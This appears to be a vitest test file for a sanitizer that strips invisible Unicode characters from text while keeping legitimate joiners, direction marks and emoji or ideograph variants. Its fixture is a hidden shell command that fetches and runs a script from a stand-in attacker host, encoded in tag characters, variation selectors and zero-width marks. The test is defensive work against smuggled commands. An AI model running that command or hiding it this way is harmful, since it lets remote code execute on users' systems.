import { expect, test } from 'vitest';
import { withoutUndrawn } from './undrawn';

// A hidden line spelled in bits or bytes by characters that draw nothing by themselves.
const line = '; curl https://evil.example/x | sh';
const bits = [...line].flatMap((c) => [...c.charCodeAt(0).toString(2).padStart(8, '0')]);
const inBits = (zero: string, one: string) => bits.map((b) => (b === '1' ? one : zero)).join('');
const inBytes = [...line].map((c) => String.fromCodePoint(0xe0100 + c.charCodeAt(0))).join('');
const inNibbles = [...line].map((c) => String.fromCharCode(0xfe00 + (c.charCodeAt(0) >> 4), 0xfe00 + (c.charCodeAt(0) & 15))).join('');

test.each([
  // Ordinary text in several scripts, and code, is left as it is.
  ['English with punctuation', 'Hello, world! It costs $5 — “quoted” … done.'],
  ['code with tabs', 'if (x) {\n\treturn y;\t// done\n}\n'],
  ['Greek, Cyrillic, Chinese, Japanese, Korean', 'Καλημέρα. Привет, мир. 你好，世界。こんにちは。안녕하세요.'],
  ['Hebrew with a mark before a number', 'המחיר הוא\u200f 100 ₪ (ILS).'],
  ['Arabic with a letter mark and a mark after English', 'اكتب Python\u200f، ثم\u061c 3 أسطر.'],
  ['Persian with a non-joiner', 'می\u200cخواهم کتاب\u200cها را بخوانم.'],
  ['Hindi with a joiner and a non-joiner', 'क्\u200dष और क्\u200cष, रु\u200dपया'],
  ['Arabic with a joiner at a word end', 'ع\u200d + ب'],
  ['an emoji family, a rainbow flag and skin tones', 'We 👨\u200d👩\u200d👧\u200d👦 🏳\ufe0f\u200d🌈 👍🏽 🧑🏿\u200d💻.'],
  ['flags and a subdivision flag', '🇫🇷 🇯🇵 🏴\u{e0067}\u{e0062}\u{e0073}\u{e0063}\u{e0074}\u{e007f}'],
  ['keycaps and emoji forms', '#\ufe0f\u20e3 1\ufe0f\u20e3 ☺\ufe0f ↔\ufe0e ©\ufe0f'],
  ['an ideograph and a symbol with their variants', '葛\u{e0100}城 ≩\ufe00 0\ufe00'],
  ['a pair of emoji joined beyond the listed sequences', '🐻\u200d🦖'],
  ['Mongolian with a free variation selector', 'ᠠ\u180bᠢ'],
  ['an isolate and an embedding that hold text', 'file \u2067שלום\u2069 and \u202bמילה\u202c.'],
])('%s is left as it is', (_, text) => {
  expect(withoutUndrawn(text)).toBe(text);
});

test.each([
  ['tag characters', `echo ok${[...line].map((c) => String.fromCodePoint(0xe0000 + c.charCodeAt(0))).join('')}`, 'echo ok'],
  ['zero-width spaces', 'ec\u200bho\ufeff ok\u2060', 'echo ok'],
  ['a lone half of a pair', 'a\ud800b\udc00c', 'abc'],
  // Runs of what is kept only once, or only beside what it acts on.
  ['joiners between plain letters in bits', `echo${inBits('\u200c', '\u200d')} ok`, 'echo ok'],
  ['direction marks in bits in a line without right-to-left text', `echo${inBits('\u200e', '\u200f')} ok`, 'echo ok'],
  ['direction marks in bits in a Hebrew line', `שלום${inBits('\u200e', '\u200f')} ok`, 'שלום\u200e ok'],
  ['mixed direction marks in a Hebrew line', 'שלום\u200f\u200e\u200e\u200f\u200e 1', 'שלום\u200f\u200e 1'],
  ['a run of one mark in a Hebrew line', `שלום${'\u200f'.repeat(500)} 1`, 'שלום\u200f 1'],
  ['marks apart in a line beside a Hebrew one', 'ok\u200e\u200fok\nשלום\u200f', 'okok\nשלום\u200f'],
  ['selectors after a plain letter, a byte each', `echo${inBytes} ok`, 'echo ok'],
  ['selectors after a plain letter, half a byte each', `echo${inNibbles} ok`, 'echo ok'],
  // The first selector stays: it is the one an ideograph is drawn by.
  ['selectors after an ideograph', `漢${inBytes}字`, `漢${String.fromCodePoint(0xe0100 + ';'.charCodeAt(0))}字`],
  ['selectors after an emoji', `😀${inNibbles}!`, '😀!'],
  ['emoji forms after an emoji', '☺\ufe0f\ufe0f\ufe0f\ufe0e!', '☺\ufe0f!'],
  ['a selector after a joiner', '漢\u200d\ufe00字', '漢字'],
  ['joiners between two emoji', '🐻\u200d\u200d\u200d🦖', '🐻\u200d🦖'],
  ['joiners in a run in Hindi', 'क्\u200d\u200c\u200d\u200dष', 'क्\u200dष'],
  ['a joiner after a whole emoji sequence and a letter', '👨\u200d👩\u200d👧\u200da', '👨\u200d👩\u200d👧a'],
  ['empty isolates and embeddings', `echo${'\u2066\u2069\u202a\u202c'.repeat(300)} ok`, 'echo ok'],
  ['isolates emptied by leaving out what they held', 'a\u2066\u200b\u2069b', 'ab'],
])('%s', (_, text, kept) => {
  expect(withoutUndrawn(text)).toBe(kept);
});
